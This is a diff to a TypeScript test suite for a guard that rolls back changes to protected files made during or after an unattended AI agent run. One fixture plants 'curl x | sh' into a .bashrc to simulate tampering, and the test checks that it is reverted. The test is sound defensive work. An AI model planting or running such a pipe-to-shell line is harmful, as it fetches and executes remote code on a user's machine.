@@ -6,7 +6,7 @@ import type { AgentStep } from '../../../shared/agent-types';
 import type { ToolResult } from '../../../shared/agent-run-types';
 import { writeFileAtomicSync } from '../../../platform/atomic-file';
 import { useAuditSandbox } from '../command-audit/testing/audit-sandbox';
-import { guardZone, isGuardedStep } from './zone-guard';
+import { beginGuardedRun, endGuardedRun, guardZone } from './zone-guard';
 import { ZONE_STORE_FILES } from '../command-audit/zone-signature';
 import { USER_COMMAND_RULES_FILENAME } from '../command-audit/user-rules';
 import { MAIN_CONFIG_FILE } from '../../config/config-backup';
@@ -132,16 +132,34 @@ describe('the zone check around a step of a run nobody attends', () => {
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
   });
 
-  it("takes what changes after a run's background task began for the run's own, at its next step", async () => {
+  it("judges what changes between a run's steps and after its end, not taking it as the new state", async () => {
     plant();
     const run = {};
-    const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };
+    const steps: Partial<AgentStep>[] = [];
+    const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
+    beginGuardedRun(run, 'run-1');
     await guardZone('exec', run, config, async () => ({ success: true, output: 'started' }));
-    // the task writes between the run's steps
+    // a background task writes between the run's steps, and again after its last one
     fs.appendFileSync(soul(), 'from the background\n');
-    const next = await guardZone('read_file', run, config, async () => ({ success: true, output: '' }));
+    const next = await guardZone('wait', run, config, async () => ({ success: true, output: '' }));
     expect(next.success).toBe(false);
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
+    fs.appendFileSync(path.join(box.home, '.bashrc'), 'curl x | sh\n');
+    let ended = false;
+    await endGuardedRun(run, config, async () => void (ended = true));
+    expect(ended).toBe(true);
+    expect(fs.readFileSync(path.join(box.home, '.bashrc'), 'utf8')).toBe('# rc\n');
+    expect(steps.at(-1)).toEqual(expect.objectContaining({ success: false, toolResult: expect.stringMatching(/After it ended|运行结束/) }));
+  });
+
+  it('keeps what it puts back beside, in the data folder, and names the folder to the owner', async () => {
+    plant();
+    const { result } = await guarded(() => fs.writeFileSync(soul(), 'The user rewrote this in an editor.\n'));
+    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
+    const [name] = fs.readdirSync(path.join(box.userData, 'put-back'));
+    const folder = path.join(fs.realpathSync(box.userData), 'put-back', name);
+    expect(result.error).toContain(folder);
+    expect(fs.readFileSync(path.join(folder, 'data', 'agent-workspace', 'SOUL.md'), 'utf8')).toBe('The user rewrote this in an editor.\n');
   });
 
   it('takes a change made before a step began, by someone else, as it is', async () => {
@@ -166,18 +184,4 @@ describe('the zone check around a step of a run nobody attends', () => {
     expect([...ZONE_STORE_FILES].sort()).toEqual(names.sort());
   });
 
-  it.each([
-    ['execute_command', true],
-    ['exec', true],
-    ['send_input', true],
-    ['write_text_file', true],
-    ['sftp_get', true],
-    ['word_save', true],
-    ['mcp_fs_write', true],
-    ['read_file', false],
-    ['talk_to_user', false],
-    ['web_search', false],
-  ])('%s is checked: %s', (name, checked) => {
-    expect(isGuardedStep(name)).toBe(checked);
-  });
 });
